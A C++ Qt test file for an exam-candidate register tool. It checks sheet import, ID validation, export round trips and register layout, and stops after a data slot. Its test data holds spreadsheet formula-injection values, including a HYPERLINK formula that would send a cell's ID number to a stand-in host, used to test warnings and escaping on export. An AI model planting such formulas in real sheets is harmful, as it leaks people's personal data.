/*
 * Runs the admission-register command on sheets written for each case and checks what it leaves
 * behind: exit code, standard error, standard output, the files in the folder and the records in
 * the SQLite register. A test starts with a fresh work folder, writes a sheet there, runs a
 * subcommand such as import, export or check, and reads the register back as rows joined with bars
 * or by SQL. The cases come from the matching data slots and share one header and three known
 * candidates. Further tests stop an import at chosen moments, fill a small disk, and open an
 * imported register in the window. Messages are compared in their exact Chinese wording, so a
 * change to a message in the tool has to be made here too.
 */
#include "support/MadeUpCandidates.h"
#include "support/MarkedToolRun.h"
#include "support/RegisterTool.h"
#include "support/SmallDisk.h"
#include "support/SqliteProbe.h"
#include "support/ToolFixture.h"
#include "support/WorkFolder.h"

#include <QFileInfo>
#include <QLineEdit>
#include <QPushButton>
#include <QStringEncoder>

#include <csignal>
#include <sys/stat.h>

namespace {

// The order of these five columns is the order of the register's fields f1 to f5. The line ends
// with its own newline, so rows can be appended to it directly.
const QString kHeader = QStringLiteral(u"姓名,身份证号码,准考证号,考试时间,其他事项\n");
// Three candidates with valid check characters, as an authority sends them.
const QString kThree = QStringLiteral(
    u"张伟,110105199405164657,HPJX-01-01,2026-06-07 09:00-11:00,无\n"
    u"王芳,510107197708041927,HPJX-01-02,2026-06-07 09:00-11:00,\n"
    u"苏晴,310115198104115726,YPSF-02-16,2026-06-07 09:00-11:00,补考\n");
// The same three candidates as registerRows gives them, with fields joined by bars. An empty last
// field still leaves its bar, as in the second row, so a lost field and an empty one look
// different.
const QStringList kThreeRows = {
    QStringLiteral(u"张伟|110105199405164657|HPJX-01-01|2026-06-07 09:00-11:00|无"),
    QStringLiteral(u"王芳|510107197708041927|HPJX-01-02|2026-06-07 09:00-11:00|"),
    QStringLiteral(u"苏晴|310115198104115726|YPSF-02-16|2026-06-07 09:00-11:00|补考"),
};

QByteArray utf8(const QString& text) { return text.toUtf8(); }
// The three bytes are the UTF-8 byte order mark. They are put in front as raw bytes after the text
// has been encoded.
QByteArray withBom(const QString& text) { return "\xEF\xBB\xBF" + text.toUtf8(); }
QByteArray gb18030(const QString& text)
{
    // encode() gives a lazy result that turns into bytes only when it is converted to the return
    // type. That happens before the encoder is destroyed, so the encoder must stay a named local
    // here.
    QStringEncoder encoder("GB18030");
    return encoder.encode(text);
}

// Debian's own Python, which has Debian's python3-openpyxl, whatever else is on PATH.
QString python()
{
    return QFileInfo::exists(QStringLiteral("/usr/bin/python3")) ? QStringLiteral("/usr/bin/python3")
                                                                  : QStringLiteral("python3");
}

bool havePython(const char* module)
{
    // QProcess::execute gives a negative number when the program cannot be started or crashes, so
    // a missing interpreter counts as a missing module and the caller can skip.
    return QProcess::execute(python(),
                             {QStringLiteral("-c"), QStringLiteral("import %1").arg(QLatin1String(module))}) == 0;
}

// An XLSX written by a real spreadsheet writer: each row a Python list.
void writeXlsx(const QString& path, const QString& rowsPython, const QString& extra = {})
{
    // Both texts go in through one arg() call, so a percent sign in the rows is not taken for a
    // placeholder by the second. The extra lines run after the rows are appended, at the script's
    // top level, and must therefore start without indentation. The path travels as sys.argv[1], so
    // it needs no quoting for Python.
    const QString script = QStringLiteral(
        "import openpyxl, datetime, sys\n"
        "wb = openpyxl.Workbook()\n"
        "ws = wb.active\n"
        "ws.title = 'Sheet1'\n"
        "for row in %1:\n"
        "    ws.append(row)\n"
        "%2\n"
        "wb.save(sys.argv[1])\n").arg(rowsPython, extra);
    // A failed QCOMPARE returns from this helper only. The failure is recorded, but the calling
    // test goes on to its next line.
    QCOMPARE(QProcess::execute(python(), {QStringLiteral("-c"), script, path}), 0);
}

}  // namespace

// Qt Test runs the private slots in the order declared here and feeds a slot from the one with the
// same name plus _data, once per row. A test that is defined but not declared as a slot is never
// run. A failing QCOMPARE or QVERIFY ends that one run of the slot, so the checks after it are not
// reached.
class RegisterToolTest : public QObject {
    Q_OBJECT
private slots:
    void importsSheets_data();
    void importsSheets();
    void refusesAndWarns_data();
    void refusesAndWarns();
    void keepsCharactersOutsideGbkAndWidensFields();
    void readsXlsx();
    void roundTripsThroughExport_data();
    void roundTripsThroughExport();
    void skipInvalidWritesTheRest();
    void findsRepeatsFarApart_data();
    void findsRepeatsFarApart();
    void replaceKeepsBackupAndFailureKeepsOld();
    void aStoppedImportLeavesAWholeRegisterOrNone_data();
    void aStoppedImportLeavesAWholeRegisterOrNone();
    void windowFindsLastImportedCandidate();
    void checkReportsWhatImportRefuses();
    void checkNamesRepeatedValues_data();
    void checkNamesRepeatedValues();
    void usageAndHelp_data();
    void usageAndHelp();
    void messagesShowControlCharacters_data();
    void messagesShowControlCharacters();
    void wrongValuesAreRefusedBeforeAnyWork_data();
    void wrongValuesAreRefusedBeforeAnyWork();
    void sheetErrorsAreSaidAsRowsAre_data();
    void sheetErrorsAreSaidAsRowsAre();
    void aFullDiskIsSaidWithTheFile_data();
    void aFullDiskIsSaidWithTheFile();
    void aFullStandardOutputIsNamed();
};

// The first five cases carry the same three candidates in different encodings, line ends and
// separators, and must all give kThreeRows. The later ones vary the layout of the header, the
// columns and the blanks.
void RegisterToolTest::importsSheets_data()
{
    QTest::addColumn<QByteArray>("sheet");
    QTest::addColumn<QStringList>("rows");
    QTest::addColumn<QString>("saidToo");

    QTest::newRow("UTF-8 with BOM") << withBom(kHeader + kThree) << kThreeRows << QString();
    // replace() changes the string in place, so it works on a temporary copy and leaves the shared
    // constants alone.
    QTest::newRow("UTF-8 without BOM, CRLF")
        << utf8(QString(kHeader + kThree).replace(QStringLiteral("\n"), QStringLiteral("\r\n"))) << kThreeRows << QString();
    QTest::newRow("GB18030 as Excel on Windows writes it") << gb18030(kHeader + kThree) << kThreeRows << QString();
    // No value in kThree contains a comma, so exchanging every comma changes the separators and
    // nothing else. A candidate added there with a comma in a value would break this case and the
    // one with tabs.
    QTest::newRow("semicolons") << utf8(QString(kHeader + kThree).replace(u',', u';')) << kThreeRows << QString();
    QTest::newRow("tabs") << utf8(QString(kHeader + kThree).replace(u',', u'\t')) << kThreeRows << QString();
    // Columns are found by their titles and not by position: the admission number stands before
    // the ID here. The ID's title is also the shorter 身份证号, which must be accepted too. The unused
    // first column has to be named with its title and its letter.
    QTest::newRow("columns reordered, extra columns")
        << utf8(QStringLiteral(u"序号,准考证号,身份证号,姓名,考试时间,其他事项\n"
                               u"1,HPJX-01-01,110105199405164657,张伟,2026-06-07 09:00-11:00,无\n"
                               u"2,HPJX-01-02,510107197708041927,王芳,2026-06-07 09:00-11:00,\n"
                               u"3,YPSF-02-16,310115198104115726,苏晴,2026-06-07 09:00-11:00,补考\n"))
        << kThreeRows << QStringLiteral(u"未用的列：序号（A 列）");
    // The title is row 1, the blank row is row 2 and the header is row 3, which is the number the
    // message must give. The header's titles carry a plain blank and an ideographic one. left()
    // takes the first candidate's line with its newline, then two empty rows follow, then mid()
    // adds the others, so an empty row must not end the list.
    QTest::newRow("title row, blank row, header blanks, empty rows")
        << utf8(QStringLiteral(u"2026年XX考试考生名单,,,,\n,,,,\n 姓名 ,身份证号码\u3000,准考证号,考试时间,其他事项\n") +
                kThree.left(kThree.indexOf(u'\n') + 1) + QStringLiteral(u",,,,\n\n") +
                kThree.mid(kThree.indexOf(u'\n') + 1))
        << kThreeRows << QStringLiteral(u"表头在第 3 行");
    // Only the first three columns are given. The fields for time and remarks are still there in
    // the register and empty, hence the two bars at the end of the expected row.
    QTest::newRow("optional columns missing")
        << utf8(QStringLiteral(u"姓名,身份证号码,准考证号\n张伟,110105199405164657,HPJX-01-01\n"))
        << QStringList{QStringLiteral(u"张伟|110105199405164657|HPJX-01-01||")} << QString();
    // The blanks are a no-break space, a zero-width space, U+FEFF in the middle of the file, an
    // ideographic space, a tab, a narrow no-break space and a plain one. The blank between date
    // and time stays, since only the ends of a value are trimmed.
    QTest::newRow("values trimmed of pasted blanks")
        << utf8(kHeader + QStringLiteral(u"\u00A0张伟\u200B,\uFEFF110105199405164657\u3000, HPJX-01-01\t,\u202F2026-06-07 09:00-11:00,无\n"))
        << QStringList{kThreeRows[0]} << QString();
}

void RegisterToolTest::importsSheets()
{
    QFETCH(QByteArray, sheet);
    QFETCH(QStringList, rows);
    QFETCH(QString, saidToo);
    WorkFolder folder;
    writeFile(folder.file(QStringLiteral(u"名单.csv")), sheet);

    // No -o is given, so the register must appear under its default name in the folder. The sheet
    // is passed by its bare name, yet the message checked below carries the full path of the
    // register.
    const ToolRun run = runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path());
    QVERIFY2(run.exitCode == 0, qPrintable(run.err));
    // Import reports on standard error alone and keeps standard output empty even when it
    // succeeds.
    QVERIFY2(run.out.isEmpty(), run.out.constData());
    QVERIFY2(run.err.contains(folder.file(kRegisterFile)), qPrintable(run.err));
    if (!saidToo.isEmpty())
        QVERIFY2(run.err.contains(saidToo), qPrintable(run.err));
    QCOMPARE(registerRows(folder.file(kRegisterFile)), rows);
    // The register holds names and ID numbers, so only its owner may read or write it.
    QCOMPARE(modeOf(folder.file(kRegisterFile)), mode_t(0600));

    // The layout the window reads: the same marks and fields as a seeded one.
    const SqliteProbe probe(folder.file(kRegisterFile));
    // Both marks are kept in the header of the SQLite file. A change to either number in the
    // importer shows up here.
    QCOMPARE(probe.value("PRAGMA application_id"), QByteArray("1096043348"));
    QCOMPARE(probe.value("PRAGMA user_version"), QByteArray("1"));
    // Field names are stored as GB18030 bytes, and hex() compares those bytes without any decoding
    // in between: 姓名 is D0D5 C3FB, two bytes for each character. The order of the fields is
    // checked along with the names.
    QCOMPARE(probe.value("SELECT group_concat(hex(name) || ':' || kind, ',') FROM fields ORDER BY position"),
             QByteArray("D0D5C3FB:10,C9EDB7DDD6A4BAC5C2EB:10,D7BCBFBCD6A4BAC5:10,BFBCCAD4CAB1BCE4:10,"
                        "C6E4CBFBCAC2CFEE:10"));
    // f2 holds the ID and f3 the admission number. Each must have exactly one index on it: none at
    // all fails the check as much as two would.
    QCOMPARE(probe.value("SELECT count(*) FROM sqlite_schema WHERE type = 'index' AND sql LIKE '%(f2)%'"),
             QByteArray("1"));
    QCOMPARE(probe.value("SELECT count(*) FROM sqlite_schema WHERE type = 'index' AND sql LIKE '%(f3)%'"),
             QByteArray("1"));
}

// Each row is placed under a title line and the header, so its first candidate is on row 3 of the
// sheet. The messages count rows from 1 and name columns by letter, which makes 名单.csv:3:B the ID
// of that candidate.
void RegisterToolTest::refusesAndWarns_data()
{
    QTest::addColumn<QString>("row");
    QTest::addColumn<bool>("refused");
    QTest::addColumn<QString>("said");
    QTest::addColumn<QString>("stored");  // the record kept, when it is not refused

    // The stored record has a default because a refused row leaves no register to compare with.
    // For accepted rows it is the last record.
    const auto add = [](const char* name, const QString& row, bool refused, const QString& said,
                        const QString& stored = {}) { QTest::newRow(name) << row << refused << said << stored; };
    add("empty name", QStringLiteral(u",110105199405164657,HPJX-01-01,,"), true, QStringLiteral(u"名单.csv:3:A: 错误：姓名为空"));
    add("empty ID", QStringLiteral(u"张伟,,HPJX-01-01,,"), true, QStringLiteral(u"名单.csv:3:B: 错误：身份证号码为空"));
    add("ID of 17 characters", QStringLiteral(u"张伟,11010519940516465,HPJX-01-01,,"), true,
        QStringLiteral(u"不是 18 位"));
    // The ID has 18 characters, but a capital O stands where a 0 belongs. The rule is therefore 18
    // digits, with room for an X at the end, and not just a length.
    add("ID with a letter inside", QStringLiteral(u"张伟,1101051994O5164657,HPJX-01-01,,"), true,
        QStringLiteral(u"不是 18 位"));
    // Fifteen significant digits are left in this notation, so the last three characters of the ID
    // are lost for good. The row is refused because nothing could restore them.
    add("ID in E-notation", QStringLiteral(u"张伟,3.10115198104116E+17,HPJX-01-01,,"), true,
        QStringLiteral(u"被存成了数字"));
    // This is 310115198104115726 after a spreadsheet has rounded it to fifteen digits and filled
    // up with zeros. The ending 000 together with a wrong check digit is what gives it away. A
    // wrong check digit alone, as in a case further down, is only a warning.
    add("ID ending in 000 with a wrong check digit", QStringLiteral(u"张伟,310115198104116000,HPJX-01-01,,"), true,
        QStringLiteral(u"被存成了数字"));
    // The limit counts encoded bytes and not characters: 33 characters of two bytes each make 66
    // bytes, just over 64.
    add("value over 64 bytes", QStringLiteral(u"张伟,110105199405164657,HPJX-01-01,,") + QString(33, QChar(u'长')), true,
        QStringLiteral(u"名单.csv:3:E: 错误：其他事项长 66 字节"));
    // The register stores GB18030, so a character without a code there cannot be kept. The row is
    // refused and the character is not replaced by another.
    add("character GB18030 cannot encode", QStringLiteral(u"张\uE78D,110105199405164657,HPJX-01-01,,"), true,
        QStringLiteral(u"GB18030 无法表示"));
    // The quotes let one value run over a line break, so the record still counts as row 3. The
    // break is shown as a blank in the message, which keeps the message on one line.
    add("control character", QStringLiteral(u"张伟,110105199405164657,HPJX-01-01,,\"第一行\n第二行\""), true,
        QStringLiteral(u"名单.csv:3:E: 错误：其他事项“第一行 第二行”含有控制字符"));
    // The later row is the one refused, and it names the earlier one. The test also expects the
    // count of refused rows to be 1, so the first candidate must not be counted as a second fault.
    add("same ID twice", QStringLiteral(u"张伟,110105199405164657,HPJX-01-01,,\n张伟,110105199405164657,HPJX-01-02,,"),
        true, QStringLiteral(u"名单.csv:4:B: 错误：身份证号码“110105199405164657”与第 3 行重复"));
    // This is the valid ID with its last digit raised from 7 to 8. It is stored as it was given,
    // because a wrong check digit warns and does not refuse.
    add("wrong check digit", QStringLiteral(u"张伟,110105199405164658,HPJX-01-01,,"), false,
        QStringLiteral(u"名单.csv:3:B: 警告：身份证号码“110105199405164658”的校验位不对"),
        QStringLiteral(u"张伟|110105199405164658|HPJX-01-01||"));
    // Characters 7 to 14 of an ID are the birth date, here 30 February 1994. The record is kept
    // unchanged with a warning.
    add("impossible birth date", QStringLiteral(u"张伟,110105199402304651,HPJX-01-01,,"), false,
        QStringLiteral(u"出生日期 19940230 不存在"), QStringLiteral(u"张伟|110105199402304651|HPJX-01-01||"));
    // The last character may be an X. A small x is raised before storing, so the register holds
    // one form only and a later search for the ID can match it.
    add("lowercase x", QStringLiteral(u"黄丽,32010219910205213x,XHJY-01-08,,"), false,
        QStringLiteral(u"小写 x 已存为大写 X"), QStringLiteral(u"黄丽|32010219910205213X|XHJY-01-08||"));
    // Full-width letters and digits are narrowed in the admission number as well as in the ID, so
    // the stored record is the same as one typed in plain characters.
    add("full-width digits", QStringLiteral(u"张伟,１１０１０５１９９４０５１６４６５７,ＨＰＪＸ-０１-０１,,"), false,
        QStringLiteral(u"全角字符已改为半角"), QStringLiteral(u"张伟|110105199405164657|HPJX-01-01||"));
    // Without its hyphens the number cannot be split into room and seat. It is stored unchanged,
    // and the candidate is not refused.
    add("admission number without room", QStringLiteral(u"张伟,110105199405164657,HPJX0101,,"), false,
        QStringLiteral(u"读不出考场号和座位号"), QStringLiteral(u"张伟|110105199405164657|HPJX0101||"));
    // An ID made to stay text in a spreadsheet, the mark left in the value.
    add("ID after an apostrophe", QStringLiteral(u"张伟,'110105199405164657,HPJX-01-01,,"), false,
        QStringLiteral(u"名单.csv:3:B: 警告：身份证号码前的撇号 '（表格用来保持文本的写法）已去掉，存为“110105199405164657”"),
        QStringLiteral(u"张伟|110105199405164657|HPJX-01-01||"));
    // The field does not begin with a quote, so the quotes after the equals sign are part of the
    // value. The number is taken out of the formula and stored alone.
    add("ID as a formula giving its text", QStringLiteral(u"张伟,=\"110105199405164657\",HPJX-01-01,,"), false,
        QStringLiteral(u"名单.csv:3:B: 警告：身份证号码写成了公式 =\"…\"（表格用来保持文本的写法），"
                       u"已取出其中的号码“110105199405164657”"),
        QStringLiteral(u"张伟|110105199405164657|HPJX-01-01||"));
    // In CSV a quote inside a quoted value is written twice, so the value read has single ones.
    // Unlike an ID written as a formula, a name is not unwrapped: it is stored to the letter and
    // only warned about.
    add("name a spreadsheet would run", QStringLiteral(u"\"=HYPERLINK(\"\"http://x/?\"\"&B6,\"\"点击\"\")\",110105199405164657,HPJX-01-01,,"),
        false, QStringLiteral(u"名单.csv:3:A: 警告：姓名“=HYPERLINK(\"http://x/?\"&B6,\"点击\")”以“=”开头，电子表格会把它当作公式"),
        QStringLiteral(u"=HYPERLINK(\"http://x/?\"&B6,\"点击\")|110105199405164657|HPJX-01-01||"));
    // A shared admission number is a warning where a shared ID is an error, so both candidates are
    // kept. The expected record is the second one, because the test looks at the last.
    add("same admission number twice",
        QStringLiteral(u"张伟,110105199405164657,HPJX-01-01,,\n王芳,510107197708041927,HPJX-01-01,,"), false,
        QStringLiteral(u"名单.csv:4:C: 警告：准考证号“HPJX-01-01”与第 3 行重复"),
        QStringLiteral(u"王芳|510107197708041927|HPJX-01-01||"));
}

void RegisterToolTest::refusesAndWarns()
{
    QFETCH(QString, row);
    QFETCH(bool, refused);
    QFETCH(QString, said);
    QFETCH(QString, stored);
    WorkFolder folder;
    // The title line pushes the header to row 2 and the case's row to row 3, which the expected
    // messages rely on.
    writeFile(folder.file(QStringLiteral(u"名单.csv")),
              utf8(QStringLiteral(u"考生名单\n") + kHeader + row + u'\n'));
    const ToolRun run = runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path());
    QVERIFY2(run.err.contains(said), qPrintable(run.err));
    if (refused) {
        QCOMPARE(run.exitCode, 1);
        // The way out is an option of the command: said by the command, not the import.
        QVERIFY2(run.err.contains(QStringLiteral(
                     u"错误：1 行被拒绝，没有写入名册；改正后重新导入，或用 --skip-invalid 文件 只导入其余各行")),
                 qPrintable(run.err));
        QVERIFY(!QFileInfo::exists(folder.file(kRegisterFile)));
        // Hidden files are counted too, so a leftover working file would show here. The one file
        // allowed is the sheet itself.
        QCOMPARE(QDir(folder.path()).entryList(QDir::Files | QDir::Hidden).size(), 1);
    } else {
        QVERIFY2(run.exitCode == 0, qPrintable(run.err));
        // Looking at the last record lets one check serve rows with one candidate and rows with
        // two.
        QCOMPARE(registerRows(folder.file(kRegisterFile)).last(), stored);
    }
}

// Covers text that GB18030 can hold and the older GBK cannot, and fields that grow beyond their
// usual width to fit a value. The expected sizes are bytes of GB18030, not characters.
void RegisterToolTest::keepsCharactersOutsideGbkAndWidensFields()
{
    WorkFolder folder;
    writeFile(folder.file(QStringLiteral(u"名单.csv")),
              utf8(kHeader + QStringLiteral(u"刘䶮,110105199405164657,HPJX-01-01,2026年6月7日 09:00-11:00,\n"
                                            u"王𬌗,510107197708041927,HPJX-01-02,,\n"
                                            u"阿依古丽·买买提,310115198104115726,HPJX-01-03,,\n")));
    const ToolRun run = runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path());
    QVERIFY2(run.exitCode == 0, qPrintable(run.err));
    const SqliteProbe probe(folder.file(kRegisterFile));
    // 䶮 is two bytes in GB18030 (FE9F… area), 𬌗 four.
    QCOMPARE(probe.value("SELECT hex(f1) FROM records WHERE recno = 1"), QByteArray("C1F5FE9F"));
    // 王 takes two bytes and 𬌗 four, which makes six.
    QCOMPARE(probe.value("SELECT length(f1) FROM records WHERE recno = 2"), QByteArray("6"));
    // The widest name sets the width: 阿依古丽·买买提 has eight characters of two bytes each, which gives
    // 16.
    QCOMPARE(probe.value("SELECT width FROM fields WHERE position = 1"), QByteArray("16"));
    // The time in the first row is 24 bytes long: 2026年6月7日 takes 12, the blank 1 and 09:00-11:00
    // takes 11.
    QCOMPARE(probe.value("SELECT width FROM fields WHERE position = 4"), QByteArray("24"));
    // The ID field is exactly as wide as an ID of 18 characters and does not grow with the others.
    QCOMPARE(probe.value("SELECT width FROM fields WHERE position = 2"), QByteArray("18"));
    QVERIFY2(run.err.contains(QStringLiteral(u"字段“姓名”加宽为 16 字节")), qPrintable(run.err));
    QCOMPARE(registerRows(folder.file(kRegisterFile))[2],
             QStringLiteral(u"阿依古丽·买买提|310115198104115726|HPJX-01-03||"));
}

// Works through several workbooks in one folder. The later imports name their own output with -o,
// because the default register already exists after the first one and would itself make an import
// without --replace fail.
void RegisterToolTest::readsXlsx()
{
    // The workbooks are made by openpyxl, so without that module there is nothing to read and the
    // test is skipped rather than failed.
    if (!havePython("openpyxl"))
        QSKIP("python3-openpyxl is not installed");
    WorkFolder folder;
    const QString good = folder.file(QStringLiteral(u"名单.xlsx"));
    // The first candidate is on row 3, below the merged title and the header. Its time is a real
    // date cell, which a workbook stores as a number with a format: D3 is set to show minutes, and
    // the text 2026-06-07 09:00 must come out. None makes an empty cell and must give an empty
    // remark.
    writeXlsx(good,
              QStringLiteral(u"[['2026年考试考生名单'], ['姓名', '身份证号码', '准考证号', '考试时间', '其他事项'], "
                             u"['张伟', '110105199405164657', 'HPJX-01-01', datetime.datetime(2026, 6, 7, 9, 0), '无'], "
                             u"['王芳', '510107197708041927', 'HPJX-01-02', '2026-06-07 09:00-11:00', None]]"),
              QStringLiteral("ws.merge_cells('A1:E1')\nws['D3'].number_format = 'yyyy-mm-dd hh:mm'"));
    ToolRun run = runRegisterTool({QStringLiteral("import"), good}, folder.path());
    QVERIFY2(run.exitCode == 0, qPrintable(run.err));
    QCOMPARE(registerRows(folder.file(kRegisterFile)),
             (QStringList{QStringLiteral(u"张伟|110105199405164657|HPJX-01-01|2026-06-07 09:00|无"),
                          QStringLiteral(u"王芳|510107197708041927|HPJX-01-02|2026-06-07 09:00-11:00|")}));

    // The ID typed into a General cell: Excel keeps 15 significant digits.
    const QString numeric = folder.file(QStringLiteral(u"数字.xlsx"));
    // The ID has no quotes in the Python list, so the cell holds a number and not text. The header
    // is on row 1 here, which puts the fault at row 2, column B.
    writeXlsx(numeric, QStringLiteral(u"[['姓名', '身份证号码', '准考证号'], ['苏晴', 310115198104115726, 'YPSF-02-16']]"));
    run = runRegisterTool({QStringLiteral("import"), numeric, QStringLiteral("-o"), QStringLiteral("n.edb")},
                          folder.path());
    // This import has its own output name, so the exit code can only come from the sheet and not
    // from a register already standing there.
    QCOMPARE(run.exitCode, 1);
    QVERIFY2(run.err.contains(QStringLiteral(u"数字.xlsx:2:B: 错误：身份证号码")) &&
                 run.err.contains(QStringLiteral(u"被存成了数字")),
             qPrintable(run.err));
    QVERIFY(!QFileInfo::exists(folder.file(QStringLiteral("n.edb"))));

    // A second sheet by name.
    const QString named = folder.file(QStringLiteral(u"两页.xlsx"));
    // The first sheet holds a single unrelated word and no header. Success therefore shows that
    // the sheet named with --sheet was read and not the first one.
    writeXlsx(named, QStringLiteral(u"[['无关']]"),
              QStringLiteral(u"ws2 = wb.create_sheet('考生')\nfor r in [['姓名','身份证号码','准考证号'],['张伟','110105199405164657','HPJX-01-01']]:\n    ws2.append(r)"));
    run = runRegisterTool({QStringLiteral("import"), named, QStringLiteral("--sheet"), QStringLiteral(u"考生"),
                           QStringLiteral("-o"), QStringLiteral("s.edb")},
                          folder.path());
    QVERIFY2(run.exitCode == 0, qPrintable(run.err));
    QCOMPARE(registerRows(folder.file(QStringLiteral("s.edb"))).size(), 1);

    // Not a sheet at all, and a header with nobody under it.
    writeFile(folder.file(QStringLiteral("photo.xlsx")), QByteArray("\x89PNG\r\n\x1a\n\0\0\0\rIHDR", 16));
    // The name promises a workbook and the bytes begin like a PNG picture. The import must fail on
    // the content and leave no register.
    run = runRegisterTool({QStringLiteral("import"), QStringLiteral("photo.xlsx"), QStringLiteral("-o"), QStringLiteral("p.edb")},
                          folder.path());
    QCOMPARE(run.exitCode, 1);
    QVERIFY(!QFileInfo::exists(folder.file(QStringLiteral("p.edb"))));
    writeFile(folder.file(QStringLiteral("empty.csv")), utf8(kHeader));
    // A header alone is a proper sheet with nobody in it. That is an error too, so an empty
    // register is never published in place of a real one.
    run = runRegisterTool({QStringLiteral("import"), QStringLiteral("empty.csv"), QStringLiteral("-o"), QStringLiteral("e.edb")},
                          folder.path());
    QCOMPARE(run.exitCode, 1);
    QVERIFY2(run.err.contains(QStringLiteral(u"没有考生")), qPrintable(run.err));
    QVERIFY(!QFileInfo::exists(folder.file(QStringLiteral("e.edb"))));
}

void RegisterToolTest::roundTripsThroughExport_data()
{
    QTest::addColumn<QString>("exported");
    QTest::newRow("CSV") << QStringLiteral(u"导出.csv");
    QTest::newRow("XLSX") << QStringLiteral(u"导出.xlsx");
}

// Imports a list, exports it, imports the export again and compares the two registers byte for
// byte. Values that look like formulas are the hard part: the export puts an apostrophe before
// them and the import takes exactly one off, so a value with an apostrophe of its own must still
// come back whole.
void RegisterToolTest::roundTripsThroughExport()
{
    QFETCH(QString, exported);
    WorkFolder folder;
    // Values a spreadsheet would run as formulas too; the sheet's own
    // apostrophes before them are taken off, one each.
    writeFile(folder.file(QStringLiteral(u"名单.csv")),
              utf8(kHeader + kThree + QStringLiteral(u"王𬌗,420106199509229530,\"PD,CR-01-13\",\"带\"\"引号\"\"\",\n") +
                   QStringLiteral(u"\"=HYPERLINK(\"\"http://x/?\"\"&B6,\"\"点击\"\")\",%1,HPJX-02-01,,-\n"
                                  u"+1,%2,HPJX-02-02,@x,''=x\n"
                                  u"@x,%3,HPJX-02-03,,'''=x\n")
                       .arg(madeUpId(1), madeUpId(2), madeUpId(3))));
    QCOMPARE(runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path()).exitCode, 0);
    // mid(4) skips the three known candidates and the one with a comma and quotes in its values.
    // In the rest one apostrophe has gone from the remarks: ''=x is stored as '=x, and '''=x as
    // ''=x. Values without one, such as +1, are stored as they stand.
    QCOMPARE(registerRows(folder.file(kRegisterFile)).mid(4),
             (QStringList{QStringLiteral(u"=HYPERLINK(\"http://x/?\"&B6,\"点击\")|%1|HPJX-02-01||-").arg(madeUpId(1)),
                          QStringLiteral(u"+1|%1|HPJX-02-02|@x|'=x").arg(madeUpId(2)),
                          QStringLiteral(u"@x|%1|HPJX-02-03||''=x").arg(madeUpId(3))}));
    ToolRun run = runRegisterTool({QStringLiteral("export"), QStringLiteral("-o"), exported}, folder.path());
    QVERIFY2(run.exitCode == 0, qPrintable(run.err));
    QCOMPARE(modeOf(folder.file(exported)), mode_t(0600));
    if (exported.endsWith(QStringLiteral(".csv"))) {
        // A spreadsheet opening the CSV shows these as text, not as formulas.
        QFile file(folder.file(exported));
        QVERIFY(file.open(QIODevice::ReadOnly));
        const QString csv = QString::fromUtf8(file.readAll());
        // The export puts back the one apostrophe the import took: the stored '=x becomes ''=x
        // again, and +1 becomes '+1. A lone hyphen is marked as well. The rows end in CRLF,
        // although the sheet imported had plain newlines.
        for (const QString& row :
             {QStringLiteral(u"\"'=HYPERLINK(\"\"http://x/?\"\"&B6,\"\"点击\"\")\",%1,HPJX-02-01,,'-\r\n").arg(madeUpId(1)),
              QStringLiteral(u"'+1,%1,HPJX-02-02,'@x,''=x\r\n").arg(madeUpId(2)),
              QStringLiteral(u"'@x,%1,HPJX-02-03,,'''=x\r\n").arg(madeUpId(3))})
            QVERIFY2(csv.contains(row), qPrintable(csv));
    }
    // The second register gets another name, so that the first is still there to compare with.
    run = runRegisterTool({QStringLiteral("import"), exported, QStringLiteral("-o"), QStringLiteral("again.edb")},
                          folder.path());
    QVERIFY2(run.exitCode == 0, qPrintable(run.err));
    // A zero byte between the fields keeps their borders in the comparison: ab and c would
    // otherwise join to the same bytes as a and bc. hex() then compares the stored bytes without
    // decoding them.
    const QByteArray all = "SELECT hex(f1 || x'00' || f2 || x'00' || f3 || x'00' || f4 || x'00' || f5) FROM records";
    QCOMPARE(SqliteProbe(folder.file(QStringLiteral("again.edb"))).rows(all.constData()),
             SqliteProbe(folder.file(kRegisterFile)).rows(all.constData()));

    // Without -o the CSV goes to standard output and nothing else does.
    run = runRegisterTool({QStringLiteral("export")}, folder.path());
    QCOMPARE(run.exitCode, 0);
    // The byte order mark comes first on standard output as well, so a redirected export starts as
    // a UTF-8 file with a mark does.
    QVERIFY(run.out.startsWith("\xEF\xBB\xBF"));
    QVERIFY(run.out.contains(utf8(QStringLiteral(u"苏晴,310115198104115726,YPSF-02-16"))));
}

void RegisterToolTest::skipInvalidWritesTheRest()
{
    WorkFolder folder;
    // The header is row 1 and the good candidates are rows 2 to 4. The ID in E-notation is
    // therefore on row 5 and the candidate without an ID on row 6, the numbers expected in the
    // rejects file.
    writeFile(folder.file(QStringLiteral(u"名单.csv")),
              utf8(kHeader + kThree + QStringLiteral(u"李四,3.10115E+17,HPJX-01-03,,\n@x,,HPJX-01-04,,-\n")));
    const ToolRun run = runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv"),
                                         QStringLiteral("--skip-invalid"), QStringLiteral(u"拒绝.csv")},
                                        folder.path());
    // With --skip-invalid, refused rows no longer fail the command: it exits 0 and the register
    // holds the rest.
    QVERIFY2(run.exitCode == 0, qPrintable(run.err));
    QVERIFY2(run.err.contains(QStringLiteral(u"2 行被拒绝")), qPrintable(run.err));
    QCOMPARE(registerRows(folder.file(kRegisterFile)), kThreeRows);
    QFile rejects(folder.file(QStringLiteral(u"拒绝.csv")));
    QVERIFY(rejects.open(QIODevice::ReadOnly));
    const QString text = QString::fromUtf8(rejects.readAll());
    // The rejects file keeps the sheet's columns, with the row number put before them and the
    // reason after them.
    QVERIFY2(text.contains(QStringLiteral(u"行号,姓名,身份证号码,准考证号,考试时间,其他事项,原因")), qPrintable(text));
    QVERIFY2(text.contains(QStringLiteral(u"5,李四,3.10115E+17,HPJX-01-03,,,")), qPrintable(text));
    // The rejects file is a CSV a spreadsheet opens too.
    QVERIFY2(text.contains(QStringLiteral(u"6,'@x,,HPJX-01-04,,'-,身份证号码为空")), qPrintable(text));
    // Refused rows carry candidates' data too, so their file is as private as the register.
    QCOMPARE(modeOf(rejects.fileName()), mode_t(0600));
}

void RegisterToolTest::findsRepeatsFarApart_data()
{
    QTest::addColumn<bool>("skipInvalid");
    // The same sheet is used both times. Without --skip-invalid the repeated ID stops the whole
    // import; with it, that row goes to the rejects file and the rest is stored.
    QTest::newRow("all or nothing") << false;
    QTest::newRow("skip invalid") << true;
}

